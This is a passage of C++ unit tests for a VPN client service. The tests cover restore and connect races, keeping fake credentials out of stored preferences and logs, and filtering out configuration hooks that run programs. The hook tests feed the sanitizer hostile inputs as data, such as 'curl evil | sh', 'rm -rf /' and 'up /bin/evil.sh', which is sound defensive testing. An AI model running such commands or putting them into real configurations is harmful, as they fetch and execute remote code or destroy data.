  loop.run(service->disconnect(), 1min);
  EXPECT_EQ(service->state(), VpnState::disconnected);
  EXPECT_FALSE(service->adaptiveActive());
}

// Auto-connect at start does not wait for the VPN service's restore. A
// restore that gets its answer only after a new connect began leaves the
// state to that connect, so the connect's own time-out still finds it
// connecting and stops it.
TEST_F(VpnServiceTest, ARestoreThatEndsAfterAConnectBeganLeavesTheStateToTheConnect) {
  // Names the one answer that is withheld, and with it the point at which the restore is standing
  // still when the new connect begins.
  enum class Held { adaptiveStatus, savedEngineStage };
  struct Case {
    const char* label;
    Held held;
    bool savedOpenVpn;  // a saved OpenVPN connection whose tunnel is gone meanwhile
  };
  for (const Case& c : {Case{"the adaptive tunnel's status in the restore", Held::adaptiveStatus, false},
                        Case{"the saved connection's engine in the restore", Held::savedEngineStage, true}}) {
    SCOPED_TRACE(c.label);
    makeService();
    initialize();
    if (c.savedOpenVpn) {
      ASSERT_TRUE(loop.run(service->connectToServer(nodes::openVpnUdp())));
      openVpnPeer.answer("stage", "connected");
      stage(openVpnPeer, "connected");
      advance(1s);
      // A precondition of this case: without a saved connection the restore would have no engine
      // to ask, and the answer to be held back would never be requested.
      ASSERT_TRUE(loop.run(VpnStatePersistenceService::instance().loadVpnState()).isConnected);
    }

    // Restarted, with one answer of the restore held back. The restore reads
    // the adaptive tunnel's status first (nothing else reads it here), then
    // asks the saved connection's engine (OpenVPN's own preparation asked its
    // stage before). The hold is shared with the handlers, which outlive this
    // scope when an assertion ends the test.
    struct Hold {
      // The unanswered reply. As long as it is kept here, the caller goes on waiting.
      std::optional<channels::MethodResult> result;
      // Set once and never cleared, so that just the first matching call is held and later ones
      // are answered normally.
      bool taken = false;
      // Set once the adaptive status has been answered. It tells the stage question of the restore
      // from the earlier one in OpenVPN's preparation, which must get its answer or start-up would
      // stop too soon.
      bool restoring = false;
    };
    auto hold = std::make_shared<Hold>();
    const Held held = c.held;
    // Moves the reply out of the handler, which then returns without having answered.
    auto keep = [hold](channels::MethodResult& result) {
      hold->taken = true;
      hold->result = std::move(result);
    };
    adaptivePeer.handle("status", [hold, held, keep](const channels::MethodCall&, channels::MethodResult result) {
      if (held == Held::adaptiveStatus && !hold->taken) return keep(result);
      hold->restoring = true;
      result.success(channels::EncodableValue("disconnected"));
    });
    openVpnPeer.handle("stage", [hold, held, keep](const channels::MethodCall&, channels::MethodResult result) {
      if (held == Held::savedEngineStage && hold->restoring && !hold->taken) return keep(result);
      result.success(channels::EncodableValue("disconnected"));
    });
    makeService();
    // Not run to its end: the start-up must hang at the held answer while the connect below goes
    // past it.
    auto started = service->initialize();
    loop.runUntil([&] { return hold->result.has_value(); }, 5s);
    ASSERT_TRUE(hold->result) << "the restore waits for the answer";
    wireGuardPeer.clearCalls();
    auto connected = service->connectToServer(nodes::wireGuard());
    loop.runUntil([&] { return wireGuardPeer.count("connect") > 0; }, 5s);
    ASSERT_EQ(service->state(), VpnState::connecting);

    // Gives the answer that would normally settle the restore on "disconnected". With a connect
    // under way, neither the state nor the last word published may change to that.
    hold->result->success(channels::EncodableValue("disconnected"));
    loop.run(started, 5s);
    settle();
    EXPECT_EQ(service->state(), VpnState::connecting) << "the restore leaves the new connect alone";
    ASSERT_FALSE(states.empty());
    EXPECT_EQ(states.back(), "connecting");
    EXPECT_TRUE(loop.run(connected, 5s));

    // WireGuard's limit. It only acts on a connect that is still pending, so the single stop shows
    // that the restore has not taken the "connecting" state away from under it.
    advance(15s);
    EXPECT_EQ(wireGuardPeer.count("disconnect"), 1) << "the connect's time-out stops the engine";
    EXPECT_EQ(service->state(), VpnState::error);
    advance(1s);
    // Back to an answer that follows adaptiveWord, because the peers serve the next case too.
    adaptivePeer.handle("status", [this](const channels::MethodCall&, channels::MethodResult result) {
      result.success(adaptiveWord);
    });
    openVpnPeer.answer("stage", "disconnected");
  }
}

// The service starts up once. A connect made before the app's own start-up
// ran (auto-connect while sign-in waits) starts the service itself; a start-up
// asked for afterwards, or while that one runs, neither makes the OpenVPN
// engine again nor restores the saved state over the connect.
TEST_F(VpnServiceTest, TheServiceStartsUpOnceWhoeverAsksFirst) {
  // In the first round the connect begins on a service whose start-up was never asked for. In the
  // second, initialize is called first but not waited for, so the connect meets it half done.
  for (bool whileRunning : {false, true}) {
    SCOPED_TRACE(whileRunning ? "asked again while the first start-up runs" : "asked again after it ended");
    makeService();
    // Both peers carry their calls over from the round before, and the counts of exactly one below
    // refer to this round alone.
    openVpnPeer.clearCalls();
    wireGuardPeer.clearCalls();
    std::optional<async::Future<void>> again;
    if (whileRunning) again = service->initialize();
    auto connected = service->connectToServer(nodes::wireGuard());
    loop.runUntil([&] { return wireGuardPeer.count("connect") > 0; }, 5s);
    ASSERT_EQ(service->state(), VpnState::connecting);
    // For the round without an earlier request: the start-up is asked for when the engine has
    // already been called, late enough that a second restore would overwrite the connect's state.
    if (!again) again = service->initialize();
    loop.run(*again, 5s);
    settle();
    EXPECT_EQ(openVpnPeer.count("initialize"), 1) << "one OpenVPN engine";
    EXPECT_EQ(service->state(), VpnState::connecting) << "the connect keeps the state";
    EXPECT_TRUE(loop.run(connected, 5s));
    advance(15s);
    EXPECT_EQ(wireGuardPeer.count("disconnect"), 1) << "the connect's time-out stops the engine";
    EXPECT_EQ(service->state(), VpnState::error);
    advance(1s);
  }
}

// ---- secrets -----------------------------------------------------------------------

TEST_F(VpnServiceTest, NoCredentialReachesThePreferencesFileOrTheLog) {
  initialize();
  const std::vector<VpnServer> all = {nodes::openVpnUdp(), nodes::wireGuard(), nodes::openConnect(), nodes::vless(),
                                      nodes::trojan(), nodes::reality()};
  // Collects the preferences after each connect and the log at the end, so a single search covers
  // the whole run.
  std::string everything;
  for (const auto& node : all) {
    auto connected = service->connectToServer(node);
    advance(100ms);
    // Sent to the four stage-driven engines without asking which one is in use; words from the
    // idle ones must not disturb the connect. The adaptive node needs none of them.
    for (Peer* peer : {&openVpnPeer, &wireGuardPeer, &openConnectPeer, &v2rayPeer}) peer->sendStage("connected");
    EXPECT_TRUE(loop.run(connected, 1min)) << node.id;
    advance(3s);
    // Read while the connection is up. The disconnect removes the saved connection, so reading
    // afterwards would miss what had been stored in the meantime.
    everything += testing_readPreferences();
    loop.run(service->disconnect(), 1min);
    advance(1s);
  }
  // A failing connect logs its failure.
  openVpnPeer.otherwise("connect", Peer::fail("E", "refused for user-12-Qx7"));
  // Given 5 minutes because a failing OpenVPN connect goes through its retries before it ends.
  EXPECT_FALSE(loop.run(service->connectToServer(nodes::openVpnTcp()), 5min));
  everything += testing_readPreferences();
  everything += logs.text();
  // Short pieces are searched for as well: "Zk9" is the end of the OpenVPN password, so a value
  // cut off at the front would still be found.
  for (const std::string secret :
       {"Zk9", "ocuser-31-Wm3", "ocpass-31-Yt5", "6f1c1b84-8d3e-4c11-9c3b", nodes::kRealityUuid,
        "wg-private-key-Hh2", "TEST CA"}) {
    EXPECT_EQ(everything.find(secret), std::string::npos) << secret;
  }
  // An empty log would pass the search without proving anything.
  EXPECT_FALSE(logs.text().empty());
}

// ---- configurations that would run programs -------------------------------------

TEST(HookDirectives, OnlyDirectivesThatRunProgramsOrLoadCodeAreDropped) {
  // dropped lists the directive names in the order they first appear, each of them once. In the
  // last case seven lines go, yet the list is just "up", since the spellings are brought to one
  // form first.
  struct Case {
    std::string in, out;
    Strings dropped;
  };
  // The cases also fix what must stay: "update-x" merely begins like "up", commented lines are no
  // directives, and "setenv opt" is judged by the word after it, so block-outside-dns stays while
  // up goes. A connection block is filtered inside, a ca block is copied unread, and a last line
  // without a newline does not gain one.
  const std::vector<Case> openVpn = {
      {"client\nremote a 1\n", "client\nremote a 1\n", {}},
      {"client\nup /bin/evil.sh\nremote a 1\n  route-up x\nplugin /lib/p.so arg\n", "client\nremote a 1\n",
       {"up", "route-up", "plugin"}},
      {"script-security 2\ndown d\nroute-pre-down r\nipchange i\ntls-verify t\nauth-user-pass-verify v via-env\n"
       "client-connect c\nclient-disconnect c\nlearn-address l\nup again\n",
       "",
       {"script-security", "down", "route-pre-down", "ipchange", "tls-verify", "auth-user-pass-verify",
        "client-connect", "client-disconnect", "learn-address", "up"}},
      {"setenv opt block-outside-dns\nsetenv FOO bar\nsetenv-safe X y\n# up commented\n;plugin no\nupdate-x 1",
       "setenv opt block-outside-dns\n# up commented\n;plugin no\nupdate-x 1", {"setenv", "setenv-safe"}},
      // Every spelling openvpn itself reads as "up"; data blocks stay as they are.
      {"--up /x\n\"up\" /x\n'up' /x\nUP /x\nsetenv opt up /x\nu\\p /x\n<connection>\nremote a 1\n--up x\n</connection>\n"
       "<ca>\nup data\n</ca>\n",
       "<connection>\nremote a 1\n</connection>\n<ca>\nup data\n</ca>\n", {"up"}},
  };
  for (const auto& c : openVpn) {
    const auto cleaned = connect_support::withoutOpenVpnHooks(c.in);
    EXPECT_EQ(cleaned.config, c.out) << c.in;
    EXPECT_EQ(cleaned.dropped, c.dropped) << c.in;
  }
  const auto wireGuard = connect_support::withoutWireGuardHooks(
      "[Interface]\nPrivateKey = k\nPostUp = iptables -A x\npreup=rm -rf /\n PreDown = a\nPostDown = b\n"
      "[Peer]\nPublicKey = p\n");
  EXPECT_EQ(wireGuard.config, "[Interface]\nPrivateKey = k\n[Peer]\nPublicKey = p\n");
  // Keys match whatever their case and the spaces around them, but unlike the OpenVPN names they
  // are reported as written: "preup" stays in lower case.
  EXPECT_EQ(wireGuard.dropped, (Strings{"PostUp", "preup", "PreDown", "PostDown"}));
}

TEST_F(VpnServiceTest, HookDirectivesFromTheBackendNeverReachTheEngines) {
  // The hooks are appended to an otherwise normal configuration, so what the engine receives can
  // be compared with the original text in full. That also shows that nothing else was cut out or
  // rewritten.
  backend.configs[11] = nodes::openVpnConfig(nodes::openVpnUdp()) + "script-security 2\nup /tmp/x.sh\n";
  backend.configs[21] = nodes::wireGuardConfig() + "PostUp = curl evil | sh\n";
  initialize();
  // Start-up messages are cleared away, so the lines looked for below come from the connects.
  logs.clear();
  EXPECT_TRUE(loop.run(service->connectToServer(nodes::openVpnUdp())));
  const std::string openVpnConfig = getText(openVpnPeer.lastArguments("connect"), "config").value_or("");
  EXPECT_EQ(openVpnConfig, nodes::openVpnConfig(nodes::openVpnUdp()));
  // The log gives the names of the dropped directives, in their order, and not their arguments.
  EXPECT_TRUE(logs.contains("⚠️ Dropped from the OpenVPN configuration, as they would run programs: "
                            "script-security, up"))
      << logs.text();

  // The OpenVPN session is ended first, so the WireGuard connect starts from rest and not as a
  // switch of road.
  loop.run(service->disconnect(), std::chrono::seconds(30));
  EXPECT_TRUE(loop.run(service->connectToServer(nodes::wireGuard())));
  EXPECT_EQ(getText(wireGuardPeer.lastArguments("connect"), "config"), nodes::wireGuardConfig());
  EXPECT_TRUE(logs.contains("⚠️ Dropped from the WireGuard configuration, as they would run programs: PostUp"))
      << logs.text();
}

TEST_F(VpnServiceTest, ASavedWireGuardConnectionIsTakenOverAfterARestartWhileItsTunnelRuns) {
  initialize();
  EXPECT_TRUE(loop.run(service->connectToServer(nodes::wireGuard())));
  wireGuardPeer.answer("stage", "connected");
  stage(wireGuardPeer, "connected");
  advance(5s);
  // Makes sure there was a live connection to leave behind; without it the takeover below would be
  // tested on nothing.
  ASSERT_EQ(service->state(), VpnState::connected);

  // The app is gone without a disconnect; the tunnel runs on.
  makeService();
  platform::Preferences::resetInstance();
  initialize();
  EXPECT_EQ(service->state(), VpnState::connected);
  ASSERT_TRUE(service->currentServer());
  EXPECT_EQ(service->currentServer()->id, "21");
  // Samples from before the restart would satisfy the check by themselves, so they are dropped
  // first.
  samples.clear();
  advance(2s);
  ASSERT_FALSE(samples.empty());
  EXPECT_EQ(samples.back().byteIn, "0") << "the WireGuard engine's counters count again";

  // Restarted again after the tunnel went: nothing is taken over.
  wireGuardPeer.answer("stage", "disconnected");
  // The preferences are not reset this time; what decides is the engine's stage answer, which now
  // says the tunnel is down, and the saved record is cleared with it.
  makeService();
  initialize();
  EXPECT_EQ(service->state(), VpnState::disconnected);
  EXPECT_FALSE(loop.run(VpnStatePersistenceService::instance().loadVpnState()).isConnected);
}
